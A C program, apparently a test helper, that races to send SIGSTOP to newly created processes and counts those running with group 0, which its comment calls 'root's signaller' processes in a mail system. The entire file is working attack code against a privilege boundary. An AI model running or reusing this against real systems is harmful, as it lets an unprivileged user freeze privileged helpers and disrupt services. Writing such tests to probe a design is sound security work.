/* What a mail user may run against root's signaller: it stops the newest processes of the
   machine, those started after it (above the last process number handed out when it started, up
   to a little above the last one now), again and again, as fast as it can; the kernel lets it stop
   only the processes it may signal. It ends once it has stopped as many processes that run with
   group 0 (root's signallers, which take on the user and keep root's group) as its argument says
   (1 without one), or after 60 seconds. */
#define _GNU_SOURCE
#include <fcntl.h>
#include <signal.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <time.h>
#include <unistd.h>

/* Whether process pid runs with group 0 (the "Gid:" line of its status: real, effective). */
static int runsWithGroupZero(pid_t pid) {
    char path[64], text[4096];
    snprintf(path, sizeof path, "/proc/%d/status", (int)pid);
    const int fd = open(path, O_RDONLY | O_CLOEXEC);
    if (fd < 0) return 0;
    const ssize_t got = read(fd, text, sizeof text - 1);
    close(fd);
    if (got <= 0) return 0;
    text[got] = '\0';
    const char* line = strstr(text, "\nGid:");
    unsigned long real = 1, effective = 1;
    return line != NULL && sscanf(line + 5, " %lu %lu", &real, &effective) == 2 && real == 0 && effective == 0;
}

/* The last process number handed out, read through fd (0 when it cannot be read). */
static pid_t lastNumber(int fd) {
    char text[32];
    const ssize_t got = pread(fd, text, sizeof text - 1, 0);
    if (got <= 0) return 0;
    text[got] = '\0';
    return (pid_t)atoi(text);
}

int main(int argc, char** argv) {
    int wanted = argc > 1 ? atoi(argv[1]) : 1;
    const int last = open("/proc/sys/kernel/ns_last_pid", O_RDONLY | O_CLOEXEC);
    if (last < 0 || wanted <= 0) return 1;
    pid_t oldest = lastNumber(last);
    if (oldest < getpid()) oldest = getpid();
    const time_t end = time(NULL) + 60;
    while (time(NULL) < end) {
        const pid_t newest = lastNumber(last);
        for (pid_t pid = newest - 2 > oldest ? newest - 2 : oldest + 1; pid <= newest + 2; ++pid) {
            if (kill(pid, SIGSTOP) != 0 || !runsWithGroupZero(pid)) continue;
            /* Stopped once: the next one is newer. */
            oldest = pid;
            if (--wanted == 0) return 0;
        }
    }
    return 2;
}
